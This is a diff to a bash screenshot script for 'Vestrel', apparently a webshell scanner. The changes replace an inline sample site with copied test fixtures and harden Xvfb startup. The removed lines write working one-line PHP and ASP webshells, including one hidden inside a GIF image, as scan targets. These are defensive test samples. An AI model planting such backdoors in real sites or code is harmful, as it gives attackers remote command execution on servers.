@@ -1,13 +1,14 @@
 #!/usr/bin/env bash
-# Takes a picture of the window after a scan of a small made-up web site,
-# on a virtual X display, with the result view's menu open.
+# Takes a picture of the window after a scan of the fixture tree
+# (tests/fixtures), on a virtual X display, with the result view's menu open.
 #
 #   scripts/screenshot.sh [BUILD_DIR] [OUTPUT_PNG]
 #
 # BUILD_DIR defaults to ./build (it must hold bin/vestrel), OUTPUT_PNG to
 # docs/screenshot.png. The window is started with a throw-away home folder
-# whose desktop holds the site, so the desktop node it selects at start is the
-# folder scanned; the window itself takes no options.
+# whose desktop holds a copy of the fixtures, so the desktop node it selects at
+# start is the folder scanned; the window itself takes no options. Installs
+# Xvfb, xdotool and ImageMagick from Debian when they are missing.
 set -euo pipefail
 
 repo=$(cd "$(dirname "$0")/.." && pwd)
@@ -30,7 +31,7 @@ if [ ${#missing[@]} -gt 0 ]; then
   $SUDO apt-get install -y -q --no-install-recommends "${missing[@]}"
 fi
 
-work=$(mktemp -d)
+work=$(mktemp -d /tmp/shot.XXXXXX)
 pids=()
 cleanup() {
   for pid in "${pids[@]}"; do kill "$pid" 2>/dev/null || true; done
@@ -38,31 +39,33 @@ cleanup() {
 }
 trap cleanup EXIT
 
-# The site: a few pages and images, some of them carrying backdoor code.
+# The site: the project's webshell and clean-site fixtures, copied onto the
+# desktop the window selects at start.
 site="$work/home/Desktop/wwwroot"
-mkdir -p "$site/upload/2014" "$site/admin" "$site/images" "$site/include"
-printf '<?php echo "Welcome"; ?>\n' >"$site/index.php"
-printf '<?php @eval(base64_decode($_POST["z"])); ?>\n' >"$site/upload/2014/thumb.php"
-printf '<%%\nSet sh = Server.CreateObject("WScript.Shell")\nsh.Run Request("c")\n%%>\n' >"$site/admin/cmd.asp"
-printf '<?php eval(gzinflate(base64_decode("7b1pdx"))); ?>\n' >"$site/include/config.inc"
-printf '<?php function nav() { return "<ul></ul>"; } ?>\n' >"$site/include/nav.php"
-printf 'GIF89a\x01\x00\x01\x00<?php eval(base64_decode($_GET[1])); ?>' >"$site/images/logo.gif"
-printf '<html><body>about</body></html>\n' >"$site/about.html"
+mkdir -p "$site"
+cp -R "$repo/tests/fixtures/." "$site/"
 
-display=":$((90 + RANDOM % 9))"
-Xvfb "$display" -screen 0 1024x768x24 -nolisten tcp >/dev/null 2>&1 &
+# Xvfb picks a free display number and writes it to descriptor 3.
+Xvfb -displayfd 3 -screen 0 1024x768x24 -nolisten tcp 3>"$work/display" >/dev/null 2>&1 &
 pids+=($!)
-sleep 1
+for _ in $(seq 50); do [ -s "$work/display" ] && break; sleep 0.1; done
+[ -s "$work/display" ] || { echo "screenshot.sh: Xvfb did not start" >&2; exit 1; }
+display=":$(head -n 1 "$work/display")"
 
 export DISPLAY="$display" HOME="$work/home" XDG_CONFIG_HOME="$work/config" LANG=C.UTF-8
 unset DBUS_SESSION_BUS_ADDRESS
-"$window" >/dev/null 2>&1 &
+"$window" >"$work/window.log" 2>&1 &
 pids+=($!)
 
-id=$(xdotool search --sync --onlyvisible --name '^Vestrel$' | head -n 1)
+id=$(timeout 20 xdotool search --sync --onlyvisible --name '^Vestrel$' | head -n 1) || true
+if [ -z "$id" ]; then
+  echo "screenshot.sh: the window did not appear:" >&2
+  cat "$work/window.log" >&2
+  exit 1
+fi
 sleep 1
 xdotool mousemove --window "$id" 298 480 click 1   # 扫描
-sleep 3
+sleep 4
 # Select the first result and open the result view's menu on it.
 xdotool mousemove --window "$id" 120 325 click 1
 sleep 0.3
